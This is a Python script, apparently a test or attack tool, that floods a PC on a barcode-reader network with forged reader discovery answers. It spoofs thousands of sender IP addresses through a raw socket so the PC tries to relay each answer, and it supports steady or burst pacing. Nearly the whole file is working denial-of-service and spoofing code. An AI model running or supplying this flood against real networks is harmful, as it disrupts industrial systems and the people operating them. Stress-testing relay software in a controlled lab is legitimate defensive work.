#!/usr/bin/env python3
"""A host on the reader network that floods the PC with well-formed reader discovery answers.

Each answer names the PC's adapter as its destination and carries the sender's address as the reader's, so the
PC takes it for a reader's answer to be relayed. Senders are spoofed through a raw socket: SENDERS addresses from
FIRST on, each sending RATE answers a second, paced evenly in 10 ms ticks, or with --burst all of a second's
answers within its first 100 ms. The flood stops by itself after SECONDS, or when the process is ended.

    relay_flood.py --target 10.77.1.1 --first 10.80.0.1 --senders 3000 --rate 1 --seconds 60 [--burst]
"""
import argparse
import ipaddress
import socket
import struct
import sys
import time

ANSWER_PORT = 5166


def answer(sender, destination, index):
    mac = "00-11-1C-%02X-%02X-%02X" % ((index >> 16) & 0xFF, (index >> 8) & 0xFF, index & 0xFF)
    result = ('0|{"adapter":"%s","devicetype":"VYK-LxD2-1","ipv4":"%s","macaddress":"%s",'
              '"netmask":"255.255.255.0","producttype":"LxD2-P","sn":"F%06d"}' % (destination, sender, mac, index))
    return ("[BarcodeScanner, 0]<?xml version=\"1.0\"?><BarcodeScanner Version=\"1.0\"><Command>"
            "<CommandID>0</CommandID><ComamndType>1</ComamndType><ComamndStatus>0</ComamndStatus>"
            "<ComamndResult>%s</ComamndResult><Content>FindBarcodeScaner</Content><Value />"
            "<Source>%s</Source><Destination>%s</Destination></Command></BarcodeScanner>"
            % (result, sender, destination)).encode()


def packet(source, target, payload):
    udp = struct.pack("!HHHH", 40000, ANSWER_PORT, 8 + len(payload), 0) + payload
    # The kernel fills in the header checksum and the identification of a raw packet.
    ip = struct.pack("!BBHHHBBH4s4s", 0x45, 0, 20 + len(udp), 0, 0, 64, socket.IPPROTO_UDP, 0,
                     socket.inet_aton(source), socket.inet_aton(target))
    return ip + udp


def main():
    parser = argparse.ArgumentParser()
    parser.add_argument("--target", required=True)
    parser.add_argument("--first", required=True)
    parser.add_argument("--senders", type=int, required=True)
    parser.add_argument("--rate", type=float, required=True)
    parser.add_argument("--seconds", type=float, default=60)
    parser.add_argument("--burst", action="store_true")
    args = parser.parse_args()

    first = ipaddress.IPv4Address(args.first)
    packets = []
    for i in range(args.senders):
        sender = str(first + i)
        packets.append(packet(sender, args.target, answer(sender, args.target, i)))
    sock = socket.socket(socket.AF_INET, socket.SOCK_RAW, socket.IPPROTO_RAW)
    sock.setsockopt(socket.SOL_SOCKET, socket.SO_SNDBUF, 4 << 20)
    destination = (args.target, 0)

    tick = 0.01
    ticks_sending = 10 if args.burst else 100  # of the 100 ticks of each second
    per_tick = args.senders * args.rate / ticks_sending
    start = time.monotonic()
    due = 0.0
    sent = 0
    print("flooding", flush=True)
    while True:
        now = time.monotonic() - start
        if now >= args.seconds:
            break
        # A late tick sends its own share only: the rate never rises above the asked one.
        if int(now / tick) % 100 < ticks_sending:
            due += per_tick
        count = int(due)
        due -= count
        for _ in range(count):
            try:
                sock.sendto(packets[sent % len(packets)], destination)
            except OSError:
                pass
            sent += 1
        next_tick = (int(now / tick) + 1) * tick
        time.sleep(max(0.0, next_tick - (time.monotonic() - start)))
    print("sent %d" % sent, flush=True)
    return 0


if __name__ == "__main__":
    sys.exit(main())
